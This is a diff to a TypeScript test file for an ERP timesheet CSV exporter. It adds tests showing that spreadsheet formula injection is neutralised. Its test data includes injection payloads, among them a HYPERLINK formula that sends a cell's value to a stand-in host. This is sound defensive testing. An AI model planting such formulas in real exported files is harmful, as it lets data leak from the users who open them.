@@ -1,7 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import { readFileSync } from 'node:fs';
 import { parse } from 'csv-parse/sync';
-import { csvField, csvText } from '../../server/erp/csv.js';
+import { csvField, csvText, neutraliseFormula } from '../../server/erp/csv.js';
 import { buildExportFile, checkExportRequest, completeSettings, exportFilename, saturdayOf } from '../../server/erp/formats.js';
 import { ERP_CHOICES, presetSettings, type ExportLine, type ExportRequest } from '../../common/erp-lines.js';
 import type { ErpSystem } from '../../common/partner.js';
@@ -85,6 +85,30 @@ describe('CSV fields', () => {
       const file = build(s, req);
       expect(readBack(file.csv), s).toEqual(file.records);
       expect(file.records.length, s).toBe(s === 'generic' ? 2 : s.startsWith('sage') ? 2 : 3);
+    }
+  });
+});
+
+describe('formula injection', () => {
+  it.each<[string, string]>([
+    ['=HYPERLINK("http://x.example","pay")', `'=HYPERLINK("http://x.example","pay")`], ['+1+1', "'+1+1"], ['-x', "'-x"], ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1', "'\t=1"], ['\r=1', "'\r=1"], ['-3', '-3'], ['+2.50', '+2.50'], ['8.00', '8.00'], ['03300', '03300'], ['Ana = Bo', 'Ana = Bo'],
+  ])('%j is written as %j', (cell, written) => expect(neutraliseFormula(cell)).toBe(written));
+
+  it('no cell of any of the six files starts a formula, and the hours stay numbers', () => {
+    const evil = '=HYPERLINK("http://x.example/?"&A1,"Open")';
+    const req: ExportRequest = {
+      ...WEEK,
+      jobNum: '@40',
+      timesheetData: WEEK.timesheetData.map((l, i) => ({ ...l, name: i === 0 ? evil : `+${l.name}`, phase: '-Phase A', cost_code: '=1+2', cost_class: '@L' })),
+    };
+    const starts = /^[=+\-@\t\r]/;
+    for (const s of SYSTEMS) {
+      const file = build(s, req, { enable_level2: true, enable_level4: true });
+      const cells = readBack(file.csv).flat();
+      expect(cells.filter((c) => starts.test(c)), s).toEqual([]);
+      if (['sage100', 'procore', 'generic'].includes(s)) expect(cells.some((c) => c.startsWith(`'${evil}`)), s).toBe(true);
+      expect(cells, s).toContain('7.50');
     }
   });
 });
